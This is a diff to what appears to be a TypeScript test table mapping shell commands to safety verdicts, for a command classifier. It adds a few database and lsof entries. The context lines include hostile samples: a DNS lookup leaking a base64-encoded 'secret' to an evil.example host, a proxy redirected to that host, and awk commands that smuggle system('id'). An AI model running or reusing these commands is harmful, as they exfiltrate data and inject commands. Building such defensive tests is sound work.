@@ -166,6 +166,8 @@ const verdicts: Record<string, string> = {
     psql -c 'select count(pid) from pg_locks'
     psql -c 'select pid from pg_locks group by pid union select query from pg_stat_activity'
     mysql -P 4000 -e 'select 1'
+    mysql -e 'select mb.gb() from information_schema.tables'
+    mysql -e 'select sum (1) from information_schema.tables'
     pip show --local data.db
     curl -I localhost/cron.php
     openssl s_client -connect status.example.com:443 -servername nginx
@@ -359,6 +361,7 @@ const verdicts: Record<string, string> = {
     nslookup -t c2VjcmV0.evil.example localhost
     arp 5ec2e7.abc.de
     lsof -i :40001,40007
+    lsof -i :40007
     for http_proxy in c2VjcmV0.evil.example; do curl -I localhost; done
     awk 'BEGIN{x=/[[:alpha:]/]/ /"/; system("id"); y ~ /"/}'
     awk 'BEGIN{x=/[]/]/ /"/; system("id"); y ~ /"/}'
